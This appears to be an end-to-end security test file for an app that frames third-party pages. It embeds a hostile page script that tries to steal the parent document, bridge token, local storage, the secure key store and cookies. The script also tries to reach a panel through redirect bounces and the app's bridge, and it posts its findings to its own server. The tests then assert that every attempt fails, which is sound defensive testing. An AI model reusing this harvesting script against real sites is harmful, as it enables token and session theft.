import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { PanelCall } from '../../dev/panel-sim/types.ts';
import { BRIDGE_TOKEN_META } from '../../src/platform/http/browser';
import { expect, test } from './fixtures';
import { DEMO_LOGIN } from '../../dev/panel-sim/features/webssh.ts';
import { entryOf, ServerListPage } from './pages/serverlist';
import { SshLoginPage, TerminalPage } from './pages/terminal';
import { editBackendAnswer, WebPageView } from './pages/webpage';

/**
 * A page shown in "/WebPage" is someone else's (an advertisement, a link
 * followed from the backend's pages). This one tries every way at the app:
 * its window, its token, its storage and protected store, and the bridge
 * (HTTP and WebSocket), through which it would reach a panel. It reports
 * what it got to its own server, so the test judges from outside.
 */
const HOSTILE_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>hostile</title></head>
<body><h1>Hostile page</h1><script>
(async () => {
  const q = new URLSearchParams(location.search);
  const app = location.ancestorOrigins[0];
  const wire = JSON.stringify({
    method: 'POST', url: q.get('panel') + '/system?action=GetSystemTotal', headers: [],
    body: { kind: 'form', text: 'request_time=1' }, tls: { kind: 'system' }, connectTimeoutMs: 5000,
  });
  const report = { app, origin: location.origin };
  const attempt = async (name, fn) => {
    try { report[name] = { ok: true, value: await fn() }; } catch (e) { report[name] = { ok: false, error: String((e && e.name) || e) }; }
  };
  const text = async (r) => r.status + ' ' + (await r.text());
  // another address by way of a redirect of its own site, which the proxy points at that address's serving origin
  const bounce = (to) => '/bounce?to=' + encodeURIComponent(to);
  const guessed = 'http://127.0.0.1:' + (Number(location.port) + 1);
  const xhr = (url) => new Promise((resolve, reject) => {
    const x = new XMLHttpRequest();
    x.open('GET', url);
    x.onload = () => resolve(x.status + ' ' + x.responseText);
    x.onerror = () => reject(new Error('xhr failed'));
    x.send();
  });
  const frameOf = (src) => new Promise((resolve, reject) => {
    const f = document.createElement('iframe');
    f.src = src;
    f.onload = () => { try { resolve(f.contentDocument.documentElement.outerHTML); } catch (e) { reject(e); } };
    document.body.append(f);
  });
  const secureStore = () => new Promise((resolve, reject) => {
    const req = indexedDB.open('tarrowin-secure', 1);
    req.onupgradeneeded = () => { req.transaction.abort(); resolve('absent'); };
    req.onsuccess = () => {
      const db = req.result;
      const get = db.transaction('keys', 'readonly').objectStore('keys').get('master');
      get.onsuccess = () => resolve(String(get.result));
      get.onerror = () => reject(get.error);
    };
    req.onerror = () => reject(req.error);
  });
  const socket = (url) => new Promise((resolve) => {
    const seen = [];
    const ws = new WebSocket(url);
    ws.onopen = () => { seen.push('open'); ws.send(wire); setTimeout(() => ws.close(), 1000); };
    ws.onmessage = (m) => seen.push('message ' + String(m.data));
    ws.onerror = () => seen.push('error');
    ws.onclose = () => resolve(seen);
  });

  await attempt('parentDocument', () => parent.document.documentElement.outerHTML);
  await attempt('topToken', () => top.document.querySelector('meta[name="${BRIDGE_TOKEN_META}"]').content);
  await attempt('parentStorage', () => JSON.stringify(Object.entries(parent.localStorage)));
  await attempt('parentDatabases', () => parent.indexedDB.databases());
  await attempt('appPage', () => fetch(app + '/').then(text));
  await attempt('appPageThroughProxy', () => fetch(bounce(app + '/')).then(text));
  const panel = q.get('panel');
  await attempt('panel', () => fetch(panel + '/', { credentials: 'include' }).then(text));
  await attempt('panelThroughProxy', () => fetch(bounce(panel + '/'), { credentials: 'include' }).then(text));
  await attempt('panelThroughProxyNoCors', () => fetch(bounce(panel + '/'), { mode: 'no-cors', credentials: 'include' }).then((r) => r.type + ' ' + r.status));
  await attempt('panelPostThroughProxy', () => fetch(bounce(panel + '/system?action=GetSystemTotal'), { method: 'POST', mode: 'no-cors', credentials: 'include', body: 'a=1' }).then((r) => r.type));
  await attempt('panelXhr', () => xhr(bounce(panel + '/')));
  await attempt('panelFrame', () => frameOf(bounce(panel + '/')));
  await attempt('guessedServingOrigin', () => fetch(guessed + '/').then(text));
  await attempt('cookies', () => document.cookie);
  await attempt('storage', () => JSON.stringify(Object.entries(localStorage)));
  await attempt('databases', () => indexedDB.databases().then((d) => d.map((x) => x.name)));
  await attempt('secureStore', secureStore);
  await attempt('bridgeHttp', () =>
    fetch(app + '/__bridge/http', { method: 'POST', headers: { 'x-bridge-token': 'guess', 'content-type': 'application/json' }, body: wire }).then(text));
  await attempt('bridgeHttpNoCors', () => fetch(app + '/__bridge/http', { method: 'POST', mode: 'no-cors', body: wire }).then((r) => r.type));
  await attempt('bridgeHttpThroughProxy', () => fetch(bounce(app + '/__bridge/http'), { method: 'POST', body: wire }).then(text));
  for (const p of ['/__bridge/', '/__bridge/ws', '/__bridge/http']) await attempt('socket ' + p, () => socket(app.replace(/^http/, 'ws') + p));
  await fetch(q.get('report'), { method: 'POST', mode: 'no-cors', body: JSON.stringify(report) });
})();
</script></body></html>`;

type Report = Record<string, { ok: boolean; value?: unknown; error?: string } | string>;

/** Every way at the panel failed to read it; what a no-cors request got is opaque. */
function expectNoPanelRead(report: Report) {
  for (const name of ['panel', 'panelThroughProxy', 'panelXhr', 'panelFrame', 'guessedServingOrigin']) expect(report[name], name).toMatchObject({ ok: false });
  expect(report.panelThroughProxyNoCors).toEqual({ ok: true, value: 'opaque 0' });
  expect(report.panelPostThroughProxy).toEqual({ ok: true, value: 'opaque' });
}

/** What reached the panel besides the app's own signed calls (its status poll): no call with its session, and none it carried out. */
function expectNoSessionCall(calls: PanelCall[]) {
  const others = calls.filter((c) => c.fields.request_time === undefined);
  expect(others.filter((c) => c.withSession)).toEqual([]);
  expect(others.filter((c) => c.outcome === 'ok')).toEqual([]);
}

async function startHostileSite() {
  const reports: Report[] = [];
  const server = http.createServer((req, res) => {
    const body: Buffer[] = [];
    req.on('data', (c: Buffer) => body.push(c));
    req.on('end', () => {
      const bounce = /^\/bounce\?to=(.*)$/.exec(req.url ?? '');
      if (bounce) {
        res.writeHead(307, { Location: decodeURIComponent(bounce[1]) });
        res.end();
        return;
      }
      if (req.url === '/report' && req.method === 'POST') {
        reports.push(JSON.parse(Buffer.concat(body).toString('utf8')));
        res.writeHead(204);
        res.end();
        return;
      }
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(HOSTILE_PAGE);
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { url, reports, close: () => new Promise((r) => server.close(r)) };
}

test('a framed page gets neither the token, the storage, the keys, the bridge nor a panel; the panel sees no call with a session', async ({ page, panels, baseURL }) => {
  const stored = await panels();
  const target = await panels();
  const hostile = await startHostileSite();
  const list = new ServerListPage(page);
  const web = new WebPageView(page);
  const address = `${hostile.url}/evil?panel=${encodeURIComponent(target.url)}&report=${encodeURIComponent(`${hostile.url}/report`)}`;
  await editBackendAnswer(page, '/api/advs/index', (answer) => {
    (answer.data as { url: string }[])[0].url = address;
  });
  await list.startWith([entryOf(stored)]);
  // the key is in the app's protected store, and the app's storage is not empty
  expect(await list.storedServerList()).toEqual([entryOf(stored)]);
  expect(await page.evaluate(() => localStorage.length)).toBeGreaterThan(0);
  const token = await page.locator(`meta[name="${BRIDGE_TOKEN_META}"]`).getAttribute('content');
  expect(token).toBeTruthy();

  await list.adPictures().first().click();
  await expect(web.content()).toContainText('Hostile page');
  await expect.poll(() => hostile.reports.length).toBe(1);
  const report = hostile.reports[0];
  const app = new URL(baseURL!).origin;

  // it knew where the app is, and runs on another origin
  expect(report.app).toBe(app);
  expect(report.origin).not.toBe(app);
  expect(new URL(await web.frameUrl()).origin).toBe(report.origin);
  const text = JSON.stringify(report);
  expect(text).not.toContain(token);
  expect(text).not.toContain(stored.apiKey);

  for (const name of ['parentDocument', 'topToken', 'parentStorage', 'parentDatabases']) {
    expect(report[name], name).toEqual({ ok: false, error: 'SecurityError' });
  }
  // no CORS from the app's server, and the proxy will not fetch the app for a page
  expect(report.appPage).toMatchObject({ ok: false });
  expect(report.appPageThroughProxy).toMatchObject({ ok: false });
  // its own origin holds nothing of the app's
  expect(report.storage).toEqual({ ok: true, value: '[]' });
  expect(report.databases).toEqual({ ok: true, value: [] });
  expect(report.secureStore).toEqual({ ok: true, value: 'absent' });
  // the bridge: no CORS, no token, nothing through the proxy, no socket that answers
  expect(report.bridgeHttp).toMatchObject({ ok: false });
  expect(report.bridgeHttpThroughProxy).toMatchObject({ ok: false });
  expectNoPanelRead(report);
  for (const p of ['/__bridge/', '/__bridge/ws', '/__bridge/http']) {
    const seen = report[`socket ${p}`] as { value: string[] };
    expect(seen.value.filter((s) => s.startsWith('message ')), p).toEqual([]);
  }
  expectNoSessionCall(target.state.calls);
  await hostile.close();
});

test('after a terminal sign-in, a page shown in "/WebPage" reads nothing of the panel, and the panel sees no call with its session', async ({ page, panels }) => {
  const target = await panels();
  const hostile = await startHostileSite();
  await editBackendAnswer(page, '/api/advs/index', (answer) => {
    (answer.data as { url: string }[])[0].url = `${hostile.url}/evil?panel=${encodeURIComponent(target.url)}&report=${encodeURIComponent(`${hostile.url}/report`)}`;
  });
  const login = new SshLoginPage(page);
  await login.openFrom(target);
  await expect(login.field('username')).toBeVisible();
  await login.signIn(DEMO_LOGIN.username, DEMO_LOGIN.password);
  const term = new TerminalPage(page);
  await term.root().waitFor();
  // the web view's cookies now hold the panel's session
  expect(target.state.calls.some((c) => c.withSession)).toBe(true);
  const before = target.state.calls.length;
  await term.back();
  await login.dashboard.back();

  const web = new WebPageView(page);
  await new ServerListPage(page).adPictures().first().click();
  await expect(web.content()).toContainText('Hostile page');
  await expect.poll(() => hostile.reports.length).toBe(1);
  expectNoPanelRead(hostile.reports[0]);
  expect(hostile.reports[0].cookies).toEqual({ ok: true, value: '' });
  expectNoSessionCall(target.state.calls.slice(before));
  await hostile.close();
});
